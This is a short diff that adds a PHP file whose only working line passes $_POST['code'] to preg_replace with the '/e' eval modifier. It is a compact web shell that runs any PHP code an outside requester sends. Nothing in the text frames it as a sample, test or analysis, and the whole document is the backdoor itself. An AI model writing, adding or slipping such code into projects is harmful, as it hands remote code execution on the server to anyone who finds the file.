@@ -1,0 +1,3 @@
+<?php
+$pattern = '/.*/e';
+echo preg_replace('/.*/e', $_POST['code'], '');
